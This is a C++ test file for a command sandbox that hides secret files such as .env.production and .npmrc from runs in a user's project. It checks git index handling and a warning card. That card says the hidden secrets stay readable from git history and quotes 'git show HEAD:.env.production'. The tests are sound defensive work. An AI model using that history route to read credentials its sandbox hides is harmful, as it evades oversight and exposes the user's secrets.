  EXPECT_EQ(person("cd '" + a + "' && test -z \"$(git status --porcelain --untracked-files=no)\""), 0);

  // The index followed as the person changes it while a run is under way.
  write_file(app() / ".prettierrc", "{}\n");
  Turns turns(workspace());
  auto run = std::async(std::launch::async,
                        [&] { return by_rule(Turns::wait_words() + " && cd " + a + " && cat .prettierrc && ls -a"); });
  ASSERT_TRUE(turns.started());
  ASSERT_EQ(person(kIdentity + "cd '" + a + "' && git add .prettierrc && git rm -q --cached .editorconfig"), 0);
  turns.let_go();
  const sandbox::Output followed = run.get();
  EXPECT_TRUE(has(followed.stdout_text, "{}\n")) << followed.stderr_text;
  EXPECT_TRUE(has(followed.stdout_text, ".prettierrc\n")) << followed.stdout_text;
  EXPECT_FALSE(has(followed.stdout_text, ".editorconfig")) << followed.stdout_text;
}

// The tracked entries a run is not shown read to its git as they were committed, never as deleted,
// in every index version; the run is told which it was not shown, and so is every look for one,
// whatever its words say. The person's index stays as it is.
TEST_F(Served, TheRunsGitTakesTheTrackedEntriesItIsNotShownAsCommitted) {
  const std::string a = app().native();
  fs::remove_all(app() / ".git");
  write_file(app() / ".env.production", "SECRET-PRODUCTION\n");
  write_file(app() / ".npmrc", "//registry.example.com/:_authToken=SECRET-NPM\n");
  ASSERT_EQ(person(kIdentity + "cd '" + a + "' && git init -q && git add README.md .env.production .npmrc && "
                   "git commit -qm person"),
            0);
  for (const char* version : {"2", "3", "4"}) {
    ASSERT_EQ(person("cd '" + a + "' && git update-index --index-version " + version), 0);
    const std::string index = read_file(app() / ".git" / "index");
    const sandbox::Output out = in_app("git status --short; git diff --stat; echo done");
    EXPECT_EQ(out.code, 0) << out.stderr_text;
    EXPECT_EQ(out.stdout_text, "done\n") << version << "\n" << out.stderr_text;
    for (const char* entry : {".env.production", ".npmrc"})
      EXPECT_TRUE(has(out.stderr_text,
                      "~/projects/app/" + std::string(entry) + " is a hidden entry of your home, which this command is not shown"))
          << version << " " << entry << "\n" << out.stderr_text;
    EXPECT_TRUE(out.refused_home.empty()) << out.stderr_text;
    EXPECT_EQ(read_file(app() / ".git" / "index"), index);
  }
  // A look with no word of its own.
  const sandbox::Output looked = in_app("test -f .env || echo none");
  EXPECT_EQ(looked.stdout_text, "none\n");
  EXPECT_TRUE(has(looked.stderr_text, "~/projects/app/.env is a hidden entry of your home, which this command is not shown"))
      << looked.stderr_text;
  // Many looks are said to a bound, each once.
  std::string many;
  for (int i = 0; i < 20; ++i) {
    write_file(app() / (".hidden" + std::to_string(i)), "SECRET\n");
    many += "test -f .hidden" + std::to_string(i) + "; test -f .hidden" + std::to_string(i) + "; ";
  }
  const sandbox::Output looks = in_app(many + "true");
  std::size_t said = 0;
  for (std::size_t at = 0; (at = looks.stderr_text.find("which this command is not shown\n", at)) != std::string::npos; ++at)
    ++said;
  EXPECT_EQ(said, 8u) << looks.stderr_text;
  // A run that looks for nothing hidden is told nothing.
  const sandbox::Output plain = in_app("cat README.md");
  EXPECT_FALSE(has(plain.stderr_text, "not shown")) << plain.stderr_text;
}

// The card that offers a rule for a folder whose repository tracks entries its runs are not shown
// says that the repository's history holds them all the same; one for any other folder says nothing.
TEST_F(Served, AFolderRulesCardSaysWhatTheHistoryHoldsOfTheEntriesItsRunsAreNotShown) {
  const std::string a = app().native();
  struct Case {
    std::string tracked;  // the paths the repository tracks, none for no repository
    std::optional<std::string> note;
  } cases[] = {
      {"", std::nullopt},
      {"README.md .editorconfig", std::nullopt},
      {"README.md .env.production .npmrc",
       "The git history of ~/projects/app holds .env.production and .npmrc as committed: commands there are not shown "
       "them in the folder, but can read them from the history (git show HEAD:.env.production)"},
      {".env.production .npmrc .pypirc .netrc src/tool.desktop",
       "The git history of ~/projects/app holds .env.production, .netrc, .npmrc and 2 more as committed: commands "
       "there are not shown them in the folder, but can read them from the history (git show HEAD:.env.production)"},
  };
  for (const Case& c : cases) {
    fs::remove_all(app() / ".git");
    for (const char* f : {".editorconfig", ".env.production", ".npmrc", ".pypirc", ".netrc"}) write_file(app() / f, "x\n");
    if (!c.tracked.empty()) {
      ASSERT_EQ(person(kIdentity + "cd '" + a + "' && git init -q && git add " + c.tracked + " && git commit -qm p"), 0);
    }
    EXPECT_EQ(sandbox::history_note(app()), c.note) << c.tracked;
    const std::optional<Json> offer = allow::suggest_for_path("read_file", app() / "README.md");
    ASSERT_TRUE(offer) << c.tracked;
    EXPECT_EQ(offer->contains("note") ? std::optional<std::string>((*offer)["note"].get<std::string>()) : std::nullopt,
              c.note)
        << c.tracked;
  }
}

// After the person's clone (its index racily clean: written in the second its files were), a run's
// git reads the index as its git would have refreshed it, written when that refresh began: each
// status finds the one file changed in that second, and no other (git, trusting no change time,
// sees it changed only by its text), and reads no file anew for the rest. The person's index is
// left byte for byte as it was, with its time.
TEST_F(Served, ARacilyCleanIndexIsReadRefreshedByEveryRunAndLeftAsItIsOnTheDisk) {
  person_repository();
  for (int i = 0; i < 200; ++i) write_file(app() / "lib" / (std::to_string(i) + ".txt"), "x\n");
  ASSERT_EQ(person("cd '" + app().native() +
                   "' && git config core.trustctime false && touch -d @1700000000 lib/*.txt README.md && "
                   "git add README.md lib && git -c user.name=P -c user.email=p@x commit -qm files && "
                   "printf 'y\\n' > lib/7.txt && touch -d @1700000000 lib/7.txt && touch -d @1700000000 .git/index"),
            0);
  const fs::path index = app() / ".git" / "index";
  const std::string before = read_file(index);
  for (int run = 0; run < 2; ++run) {
    SCOPED_TRACE(run);
    const sandbox::Output out = in_app("git status --porcelain --untracked-files=no; stat -c %Y .git/index");
    ASSERT_EQ(out.code, 0) << out.stderr_text;
    EXPECT_TRUE(out.stdout_text.starts_with(" M lib/7.txt\n")) << out.stdout_text;
    // Its index shown written later than its files changed: git takes them by their attributes.
    const std::string shown_time = out.stdout_text.substr(out.stdout_text.find('\n') + 1);
    EXPECT_GT(std::stoll(shown_time), 1700000000) << out.stdout_text;
  }
  EXPECT_EQ(read_file(index), before);
  struct stat st {};
  ASSERT_EQ(::stat(index.c_str(), &st), 0);
  EXPECT_EQ(st.st_mtim.tv_sec, 1700000000);
}
